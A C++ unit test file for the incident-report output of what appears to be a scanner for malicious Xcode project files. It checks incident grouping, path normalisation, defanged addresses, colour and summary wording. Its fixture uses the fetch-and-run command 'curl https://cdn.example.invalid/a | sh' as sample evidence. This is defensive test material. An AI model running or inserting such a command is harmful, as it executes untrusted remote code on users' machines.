/*
 * Checks how one folder's findings become incidents and how they print. The helpers build findings
 * with a fixed title, message, evidence and fingerprint, and a FolderReport whose classic flags
 * and suppressions line up with its findings before formIncidents groups them. describeIncidents
 * then yields each incident's text lines, and summaryLine yields the one-line totals. A display
 * option passed to both turns colour on.
 */
#include <gtest/gtest.h>

#include "report/IncidentText.h"

namespace quillon::report {
namespace {

// The fingerprint is computed last, from the filled-in finding; a test that changes fields
// afterwards recomputes it, as the loop below does.
core::Finding finding(std::string ruleId, core::Severity severity, std::string objectId) {
    core::Finding made;
    made.ruleId = std::move(ruleId);
    made.severity = severity;
    made.title = "Title of " + made.ruleId;
    made.message = "Runs https://cdn.example.invalid/a";
    made.location.file = "App.xcodeproj/project.pbxproj";
    made.location.objectId = std::move(objectId);
    made.location.line = objectId.empty() ? 0 : 39;
    made.evidence = "curl https://cdn.example.invalid/a | sh";
    made.fingerprint = core::computeFingerprint(made);
    return made;
}

// classic holds one flag per finding, marking those from the classic scans, and every finding gets
// the same suppression (one baseline entry, or none). These vectors must match findings in length
// before formIncidents runs.
FolderReport report(std::vector<core::Finding> findings, std::vector<bool> classic,
                    const BaselineEntry* accepted = nullptr) {
    FolderReport made;
    made.folder = "/p";
    made.findings = std::move(findings);
    made.classic = std::move(classic);
    made.suppressions.assign(made.findings.size(), accepted);
    formIncidents(made);
    return made;
}

// Members of one rule fold into one line; paths print as people read them.
TEST(IncidentText, RepeatedMembersFoldAndPathsAreNormal) {
    std::vector<core::Finding> findings = {
        finding("downloaded-content-executed", core::Severity::critical, "P1")};
    for (std::uint32_t line : {41u, 45u, 52u}) {
        auto more = finding("unknown-origin-executed", core::Severity::medium, "P1");
        more.evidence = "eval line " + std::to_string(line);
        more.location.line = line;
        more.fingerprint = core::computeFingerprint(more);
        findings.push_back(std::move(more));
    }
    for (auto& one : findings) {
        // A path with ".." and "." segments, which the output must show normalised.
        one.location.file = "Pods/../App.xcodeproj/./project.pbxproj";
    }
    const auto lines = describeIncidents(report(findings, {false, false, false, false}), {});
    std::string all;
    for (const auto& line : lines) {
        all += line + "\n";
    }
    // The three medium findings fold into one "also" line that names the first line and counts the
    // other two.
    EXPECT_NE(all.find("  also:     Title of unknown-origin-executed [unknown-origin-executed, "
                       "medium] at line 41, and 2 more of the same rule\n"),
              std::string::npos)
        << all;
    EXPECT_NE(all.find("  where:    App.xcodeproj/project.pbxproj (id P1)\n"), std::string::npos)
        << all;
}

TEST(IncidentText, OneBlockPerIncidentWithItsFacts) {
    const auto folder =
        report({finding("downloaded-content-executed", core::Severity::critical, "P1"),
                finding("xcsset-project-file", core::Severity::low, ""),
                finding("silenced-detached-execution", core::Severity::low, "P1")},
               {false, true, false});
    const auto lines = describeIncidents(folder, {});
    ASSERT_GE(lines.size(), 6u);
    EXPECT_EQ(lines[0],
              "CRITICAL: Title of downloaded-content-executed [downloaded-content-executed]");
    EXPECT_EQ(lines[2], "  what:     Runs hxxps://cdn[.]example[.]invalid/a");
    const std::string all = [&] {
        std::string joined;
        for (const auto& line : lines) {
            joined += line + "\n";
        }
        return joined;
    }();
    // The low finding of another rule is listed with its rule and severity, while the classic-scan
    // finding is only counted as a low note beneath it.
    EXPECT_NE(all.find("  also:     Title of silenced-detached-execution "
                       "[silenced-detached-execution, low]\n            1 low note of the "
                       "classic scans\n"),
              std::string::npos)
        << all;
    EXPECT_EQ(all.find("https://"), std::string::npos) << "addresses are defanged";
    EXPECT_EQ(all.find('\x1b'), std::string::npos) << "no colour unless asked";
    // Each incident block ends with an empty line.
    EXPECT_EQ(lines.back(), "");
}

TEST(IncidentText, ColoursOnlyTheSeverityWhenAsked) {
    const auto folder =
        report({finding("downloaded-content-executed", core::Severity::critical, "P1")}, {false});
    // With the first option set, only the severity word is wrapped in bold red and a reset; the
    // summary colours the critical count the same way.
    const auto lines = describeIncidents(folder, {true, false});
    EXPECT_EQ(lines[0].substr(0, 21), "\x1b[1;31mCRITICAL\x1b[0m: ");
    EXPECT_NE(summaryLine({folder}, {3, 0.5}, {true, false}).find("\x1b[1;31m1 critical\x1b[0m"),
              std::string::npos);
}

TEST(IncidentText, SummaryNamesNoSeverityForACleanResult) {
    const struct {
        const char* name;
        FolderReport folder;
        std::string expected;
    } rows[] = {
        {"nothing", report({}, {}),
         "Summary: 1 folder, 4 files read, no incidents, all files judged, 0.25 s"},
        {"classic notes only",
         report({finding("xcsset-project-file", core::Severity::low, "")}, {true}),
         "Summary: 1 folder, 4 files read, no incidents, 1 low note (--verbose shows them), all "
         "files judged, 0.25 s"},
        {"two severities",
         report({finding("downloaded-content-executed", core::Severity::critical, "P1"),
                 finding("undefined-setting-executed", core::Severity::medium, "P2")},
                {false, false}),
         "Summary: 1 folder, 4 files read, 2 incidents (1 critical, 1 medium), all files "
         "judged, 0.25 s"},
    };
    // The second argument to summaryLine supplies files read and seconds. Severities are named
    // only when there are incidents; classic notes alone count as no incidents and point to
    // --verbose.
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        EXPECT_EQ(summaryLine({row.folder}, {4, 0.25}, {}), row.expected);
        EXPECT_EQ(summaryLine({row.folder}, {4, 0.25}, {}).find("critical") != std::string::npos,
                  row.expected.find("critical") != std::string::npos);
    }
}

TEST(IncidentText, AcceptedIncidentsSayWhyAndCountApart) {
    // The fifth field of the entry is the reason printed after "accepted:".
    BaselineEntry entry{"f", "downloaded-content-executed", "x", 1, "vendored installer", "", {}};
    auto folder = report({finding("downloaded-content-executed", core::Severity::critical, "P1")},
                         {false}, &entry);
    // One diagnostic for a file makes the summary say one file was not fully judged, instead of
    // all files judged.
    folder.diagnostics.push_back({"tool.sh", "a FIFO, not a regular file"});
    const auto lines = describeIncidents(folder, {});
    EXPECT_NE(std::find(lines.begin(), lines.end(), "  accepted: vendored installer"), lines.end());
    // The accepted finding is counted apart rather than as an incident; one file reads as "file",
    // and zero seconds prints as 0.00 s.
    EXPECT_EQ(summaryLine({folder}, {1, 0}, {}),
              "Summary: 1 folder, 1 file read, no incidents, 1 accepted, 1 file not fully "
              "judged, 0.00 s");
}

}  // namespace
}  // namespace quillon::report
